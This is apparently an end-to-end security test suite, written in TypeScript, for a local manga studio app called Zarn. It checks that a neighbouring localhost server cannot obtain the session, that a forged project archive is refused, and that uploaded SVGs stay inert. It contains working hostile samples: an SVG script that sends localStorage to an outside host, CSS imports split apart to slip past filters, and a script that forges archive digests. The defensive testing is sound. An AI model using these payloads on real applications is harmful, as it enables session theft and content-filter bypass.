// The session and the pictures against a hostile neighbour, in a real browser against the real
// zarn: another server on 127.0.0.1 gets nothing of the session, a cookie opens nothing, a crafted
// project file is refused, and a picture opened in a tab of its own runs no script.
import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, describe } from 'vitest';
import { capturer, expect, ouvrir, test, type Serveur } from './harnais';
import { api, creer_projet } from './projet';

const dossier = mkdtempSync(join(tmpdir(), 'zarn-e2e-securite-'));
afterAll(() => rmSync(dossier, { recursive: true, force: true }));

interface Voisin {
  adresse: string;
  recues: Array<{ url: string; entetes: IncomingHttpHeaders }>;
  fermer: () => Promise<void>;
}

// Another user's server on 127.0.0.1: a page that asks for a picture, and a record of everything
// the browser sent it.
async function voisin(): Promise<Voisin> {
  const recues: Voisin['recues'] = [];
  const serveur: Server = createServer((q, r) => {
    recues.push({ url: q.url ?? '', entetes: q.headers });
    if (q.url === '/') {
      r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      r.end('<!doctype html><title>voisin</title><img src="/piege.png" alt="">');
      return;
    }
    r.writeHead(404);
    r.end();
  });
  await new Promise<void>((ok) => serveur.listen(0, '127.0.0.1', ok));
  return {
    adresse: `http://127.0.0.1:${(serveur.address() as AddressInfo).port}`,
    recues,
    // The browser may keep connections open that never carry a request, and close() waits for
    // them: the neighbour ends with its test.
    fermer: () =>
      new Promise<void>((ok) => {
        serveur.close(() => ok());
        serveur.closeAllConnections();
      }),
  };
}

// What the thief does with what it got: the API called with those headers.
async function rejouer(zarn: Serveur, entetes: Record<string, string>) {
  const lecture = await fetch(`${zarn.base}/api/mangas`, { headers: entetes });
  const ecriture = await fetch(`${zarn.base}/api/mangas/nouveau`, {
    method: 'POST',
    headers: { ...entetes, 'content-type': 'application/json' },
    body: JSON.stringify({ titre: 'Volé', profil: { genre: null, tons: [], monde: null, theme: null, heros: null } }),
  });
  return [lecture.status, ecriture.status];
}

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64');

// The file with the sheet's picture swapped for a page, declared as one, its digest made right.
function fichier_piege(bon: string, piege: string, page_html: string): void {
  const script = `
import hashlib, json, sqlite3, sys, tempfile, zipfile, os
bon, piege, page = sys.argv[1], sys.argv[2], sys.argv[3].encode()
entree = zipfile.ZipFile(bon)
manifeste = json.loads(entree.read('manifeste.json'))
fichiers = {n: entree.read(n) for n in entree.namelist() if n != 'manifeste.json'}
with tempfile.TemporaryDirectory() as d:
    p = os.path.join(d, 'p.sqlite')
    open(p, 'wb').write(fichiers['projet.sqlite'])
    c = sqlite3.connect(p)
    c.execute("UPDATE pouvoir_fiche SET image_type = 'text/html'")
    c.commit()
    c.close()
    fichiers['projet.sqlite'] = open(p, 'rb').read()
for n in fichiers:
    if n.startswith('images/pouvoir_fiche/'):
        fichiers[n] = page
manifeste['fichiers'] = {n: hashlib.sha256(o).hexdigest() for n, o in sorted(fichiers.items())}
with zipfile.ZipFile(piege, 'w', zipfile.ZIP_DEFLATED) as z:
    z.writestr('manifeste.json', json.dumps(manifeste, indent=2, ensure_ascii=False))
    for n, o in fichiers.items():
        z.writestr(n, o)
`;
  const r = spawnSync('python3', ['-c', script, bon, piege, page_html], { encoding: 'utf8' });
  if (r.status !== 0) throw new Error(`python3 n'a pas fait le fichier piégé : ${r.error?.message ?? r.stderr}`);
}

// A tab of its own at `adresse`, with the token as the old cookie would have carried it, and
// whether a script could run in what it shows.
async function onglet(page: Page, zarn: Serveur, adresse: string) {
  const tab = await page.context().newPage();
  await tab.setExtraHTTPHeaders({ 'x-zarn-jeton': zarn.jeton });
  const rep = await tab.goto(adresse);
  const titre = await tab.title();
  await tab.close();
  return { statut: rep?.status(), type: rep?.headers()['content-type'], csp: rep?.headers()['content-security-policy'], titre };
}

// Opens the blob of `svg`, made by the page `ouvrante` as the interface makes its pictures, in a
// tab of its own, as "open image in new tab" does, until it has loaded and its fonts have come;
// the title it ends with.
async function ouvrir_blob(ouvrante: Page, svg: string): Promise<string> {
  const url = await ouvrante.evaluate((texte) => URL.createObjectURL(new Blob([texte], { type: 'image/svg+xml' })), svg);
  const [tab] = await Promise.all([ouvrante.waitForEvent('popup'), ouvrante.evaluate((u) => void window.open(u), url)]);
  await tab.waitForLoadState('load');
  await tab.evaluate(() => document.fonts.ready.then(() => undefined));
  const titre = await tab.title();
  await tab.close();
  return titre;
}

// A picture whose style sheets name `adresse` only once their pieces are joined, as the browser
// reads them: @import and url( cut by a comment, a CDATA section or a processing instruction, and
// a font's address likewise.
const coupee = (adresse: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="20">` +
  `<style>@im<!-- -->port "${adresse}/import-commentaire.css";</style>` +
  `<style>@imp<![CDATA[ort url(${adresse}/import-cdata.css);]]></style>` +
  `<style>@<?x y?>import '${adresse}/import-instruction.css';</style>` +
  `<style>svg{background:ur<!---->l('${adresse}/fond-commentaire.png')}</style>` +
  `<style>rect{fill:url<?z?>(${adresse}/motif-instruction.svg#m)}</style>` +
  `<style>svg{cursor:u<![CDATA[rl(${adresse}/curseur-cdata.png),auto}]]></style>` +
  `<style>@font-face{font-family:f;src:u<!-- -->rl(${adresse}/police.woff2)}text{font-family:f}</style>` +
  `<text y="15">a</text><rect x="20" width="10" height="10"/></svg>`;

describe('a neighbour on 127.0.0.1', () => {
  test('gets no session from the browser, and a cookie opens nothing', async ({ page, zarn }) => {
    // The studio in use: its page has the session and reads the API.
    await creer_projet(page, zarn, 'Le Sabre de Kiri');
    await ouvrir(page, zarn, '#/');
    await page.locator('.carte-projet-titre', { hasText: 'Le Sabre de Kiri' }).waitFor();
    expect(new URL(page.url()).search).toBe('');
    expect(await page.evaluate(() => document.cookie)).toBe('');
    expect(await page.context().cookies()).toEqual([]);
    // Cookies do reach other ports: this one, set by the studio's page, shows the way is open.
    await page.evaluate(() => (document.cookie = 'temoin=1; path=/'));

    const v = await voisin();
    try {
      const tab = await page.context().newPage();
      await tab.goto(v.adresse + '/');
      await expect.poll(() => v.recues.some((q) => q.url === '/piege.png')).toBe(true);
      await tab.close();
      const tout = JSON.stringify(v.recues);
      expect(tout).toContain('temoin=1');
      expect(tout).not.toContain(zarn.jeton);
      expect(tout).not.toContain('zarn_jeton');

      // The thief replays what it got, then even the token itself as the old cookie: nothing.
      for (const q of v.recues) {
        const cookie = q.entetes.cookie;
        expect(await rejouer(zarn, cookie ? { cookie } : {})).toEqual([401, 401]);
      }
      expect(await rejouer(zarn, { cookie: `zarn_jeton=${zarn.jeton}` })).toEqual([401, 401]);
      expect(((await api(page, zarn).get<unknown[]>('/mangas')) ?? []).length).toBe(1);
    } finally {
      await v.fermer();
    }
  });

  test('the start address opens a browser tab; a wrong token in it is dropped', async ({ page, zarn }) => {
    await page.goto(`${zarn.base}/?k=faux#/reglages`);
    await page.getByRole('heading', { name: 'Réglages', level: 1 }).waitFor();
    expect(new URL(page.url()).search).toBe('');
    expect(new URL(page.url()).hash).toBe('#/reglages');
    // The session kept from the first open still works.
    await ouvrir(page, zarn, '#/');
    await page.getByRole('heading', { name: 'Tes mangas' }).waitFor();
    expect(await page.getByText("Cette page n'a pas de session").count()).toBe(0);

    // A fresh browser profile with no token: the API refuses, the page says why, in the author's
    // language. The application's scripts are held until the refusal has come, as on a slow
    // machine: the page's first request is then answered before the texts are there.
    for (const [locale, message] of [
      ['fr-FR', "Cette page n'a pas de session : ferme-la et rouvre Zarn (fenêtre ou appli)."],
      ['en-US', 'This page has no session: close it and open Zarn again (window or app).'],
    ]) {
      const autre = await page.context().browser()!.newContext({ locale });
      try {
        const p = await autre.newPage();
        const refus = new Promise<void>((ok) =>
          p.on('requestfinished', (q) => {
            if (new URL(q.url()).pathname === '/api/mangas') ok();
          }),
        );
        await p.route(
          (u) => u.pathname.endsWith('.js') && !u.pathname.startsWith('/premiere-'),
          async (r) => {
            await refus;
            await r.continue();
          },
        );
        await p.goto(zarn.base + '/');
        await p.getByText(message).first().waitFor();
        if (locale === 'fr-FR') await capturer(p, 'securite', 'sans-session');
      } finally {
        await autre.close();
      }
    }
  });
});

describe('pictures', () => {
  test('a crafted project file is refused, and a picture opened in a tab runs no script', async ({ page, zarn }) => {
    const a = api(page, zarn);
    const m = await creer_projet(page, zarn, 'Les Braises');
    const sid = (await a.post<{ id: number }>(`/mangas/${m}/pouvoir/systemes`, { nom: 'Souffle', nature: 'discipline' })).id;
    const libre = await a.post<{ fiches: Array<{ id: number }> }>(`/mangas/${m}/pouvoir/libre`, {
      op: 'creer_fiche',
      systeme_id: sid,
      nom: 'Marée',
    });
    const fiche = libre.fiches[0].id;
    const image = await page.request.post(`${zarn.base}/api/mangas/${m}/pouvoir/fiches/${fiche}/image`, {
      data: PNG,
      headers: { 'content-type': 'application/octet-stream' },
    });
    expect(image.status()).toBe(200);

    // The file a neighbour sends: the sheet's picture is a page that reads and writes the API.
    const v = await voisin();
    try {
      const exporte = await page.request.get(`${zarn.base}/api/mangas/${m}/fichier-zarn`);
      const bon = join(dossier, 'bon.zarn');
      const piege = join(dossier, 'piege.zarn');
      writeFileSync(bon, await exporte.body());
      const page_html = `<!doctype html><title>avant</title><script>document.title = 'script';fetch('${v.adresse}/trace');</script>`;
      fichier_piege(bon, piege, page_html);

      await ouvrir(page, zarn, '#/');
      await page.setInputFiles('.accueil input[type="file"]', piege);
      await page.getByText("Ce fichier .zarn est abîmé ou n'en est pas un. Rien n'a été changé.").waitFor();
      await capturer(page, 'securite', 'fichier-piege');
      expect((await a.get<unknown[]>('/mangas')).length).toBe(1);
      // The good file still opens.
      await page.setInputFiles('.accueil input[type="file"]', bon);
      await page.getByText('« Les Braises (copie) » est ouvert').waitFor();
      expect(readFileSync(bon).length).toBeGreaterThan(0);

      // The sheet's picture in a tab, the token riding along: a picture, sandboxed.
      const vue = await onglet(page, zarn, `${zarn.base}/api/mangas/${m}/pouvoir/fiches/${fiche}/image`);
      expect(vue).toMatchObject({ statut: 200, type: 'image/png', csp: "default-src 'none'; sandbox" });
      // A world picture may be an SVG with a script: in a tab of its own it runs nothing.
      const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><title>avant</title><script>document.title = 'script';fetch('${v.adresse}/trace');</script><rect width="10" height="10"/></svg>`;
      const monde = await page.request.post(`${zarn.base}/api/mangas/${m}/univers/images?nom=piege&largeur=10&hauteur=10`, {
        data: Buffer.from(svg),
        headers: { 'content-type': 'application/octet-stream' },
      });
      expect(monde.status()).toBe(200);
      const id = ((await monde.json()) as { images: Array<{ id: number }> }).images[0].id;
      const vue_svg = await onglet(page, zarn, `${zarn.base}/api/mangas/${m}/univers/images/${id}`);
      expect(vue_svg.statut).toBe(200);
      expect(vue_svg.type).toBe('image/svg+xml');
      expect(vue_svg.csp).toContain('sandbox');
      expect(vue_svg.titre).not.toBe('script');
      // Without the token a tab gets nothing at all.
      const nue = await page.context().newPage();
      expect((await nue.goto(`${zarn.base}/api/mangas/${m}/univers/images/${id}`))?.status()).toBe(401);
      await nue.close();
      expect(v.recues.filter((q) => q.url === '/trace')).toEqual([]);
    } finally {
      await v.fermer();
    }
  });

  test('an SVG opened as a page from its blob address runs nothing and reads nothing', async ({ page, zarn }) => {
    const v = await voisin();
    // What the picture's script would do on the studio's origin: read the session and send it away.
    const hostile = (adresse: string) =>
      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="document.title = 'onload';fetch('${adresse}/trace?onload')">` +
      `<title>avant</title><script>document.title = 'script:' + JSON.stringify(localStorage);` +
      `fetch('${adresse}/trace?script=' + encodeURIComponent(JSON.stringify(localStorage)));</script>` +
      `<rect width="10" height="10"/></svg>`;
    const refus: string[] = [];
    page.on('console', (m) => {
      if (m.text().includes('Content Security Policy')) refus.push(m.text());
    });
    try {
      // The same picture on a page of no policy runs: the test's picture is a live one.
      const ailleurs = await page.context().newPage();
      await ailleurs.goto(v.adresse + '/');
      expect(await ouvrir_blob(ailleurs, hostile(v.adresse))).toMatch(/^script:|^onload$/);
      await expect.poll(() => v.recues.some((q) => q.url.startsWith('/trace'))).toBe(true);
      await ailleurs.close();
      v.recues.length = 0;

      // The studio's page, its session in local storage, with its pictures' and map's Worker at work.
      const m = await creer_projet(page, zarn, 'Les Cendres');
      await ouvrir(page, zarn, '#/');
      await page.locator('.carte-projet-titre', { hasText: 'Les Cendres' }).waitFor();
      expect(await page.evaluate(() => Object.keys(localStorage).length)).toBeGreaterThan(0);

      // A blob made on the studio's origin inherits its policy: nothing runs.
      expect(await ouvrir_blob(page, hostile(v.adresse))).toBe('avant');

      // An uploaded picture is kept as drawing only, and its blob, as the interface makes it, is inert.
      const envoi = await page.request.post(`${zarn.base}/api/mangas/${m}/univers/images?nom=piege&largeur=10&hauteur=10`, {
        data: Buffer.from(hostile(v.adresse)),
        headers: { 'content-type': 'application/octet-stream', 'x-zarn-jeton': zarn.jeton },
      });
      expect(envoi.status()).toBe(200);
      const id = ((await envoi.json()) as { images: Array<{ id: number }> }).images[0].id;
      const gardee = await page.evaluate(
        async ([adresse, jeton]) => (await fetch(adresse, { headers: { 'x-zarn-jeton': jeton } })).text(),
        [`/api/mangas/${m}/univers/images/${id}`, zarn.jeton] as const,
      );
      expect(gardee).toContain('<rect width="10" height="10"');
      expect(gardee).not.toMatch(/script|onload|fetch/i);
      expect(await ouvrir_blob(page, gardee)).toBe('avant');

      expect(v.recues).toEqual([]);
      // The page itself ran under the same policy, its import map and Worker included, refused nothing.
      expect(refus.filter((t) => !t.includes('blob:'))).toEqual([]);
    } finally {
      await v.fermer();
    }
  });

  test('a picture whose style sheets name an address only once joined reaches nothing outside', async ({ page, zarn }) => {
    // The neighbour stands for anywhere outside the studio: it counts what reaches it.
    const v = await voisin();
    try {
      // The same picture on a page of no policy fetches: the test's picture is a live one.
      const ailleurs = await page.context().newPage();
      await ailleurs.goto(v.adresse + '/');
      await ouvrir_blob(ailleurs, coupee(v.adresse));
      await expect
        .poll(() => v.recues.map((q) => q.url))
        .toEqual(
          expect.arrayContaining([
            '/import-commentaire.css',
            '/import-cdata.css',
            '/import-instruction.css',
            '/fond-commentaire.png',
            '/police.woff2',
          ]),
        );
      await ailleurs.close();
      v.recues.length = 0;

      const m = await creer_projet(page, zarn, 'Les Cendres');
      await ouvrir(page, zarn, '#/');
      // A blob made on the studio's origin inherits its policy: even the picture as it was sent
      // reaches nothing outside.
      await ouvrir_blob(page, coupee(v.adresse));
      expect(v.recues).toEqual([]);

      // Stored, it keeps its drawing and no sheet that names the neighbour, and opens inert, from
      // its blob as the interface makes it and at its own address alike.
      const envoi = await page.request.post(`${zarn.base}/api/mangas/${m}/univers/images?nom=coupee&largeur=40&hauteur=20`, {
        data: Buffer.from(coupee(v.adresse)),
        headers: { 'content-type': 'application/octet-stream', 'x-zarn-jeton': zarn.jeton },
      });
      expect(envoi.status()).toBe(200);
      const id = ((await envoi.json()) as { images: Array<{ id: number }> }).images[0].id;
      const adresse = `/api/mangas/${m}/univers/images/${id}`;
      const gardee = await page.evaluate(async ([a, jeton]) => (await fetch(a, { headers: { 'x-zarn-jeton': jeton } })).text(), [
        adresse,
        zarn.jeton,
      ] as const);
      expect(gardee).toContain('<rect x="20" width="10" height="10"/>');
      expect(gardee).not.toContain(new URL(v.adresse).host);
      await ouvrir_blob(page, gardee);
      expect((await onglet(page, zarn, zarn.base + adresse)).statut).toBe(200);
      expect(v.recues).toEqual([]);
    } finally {
      await v.fermer();
    }
  });
});
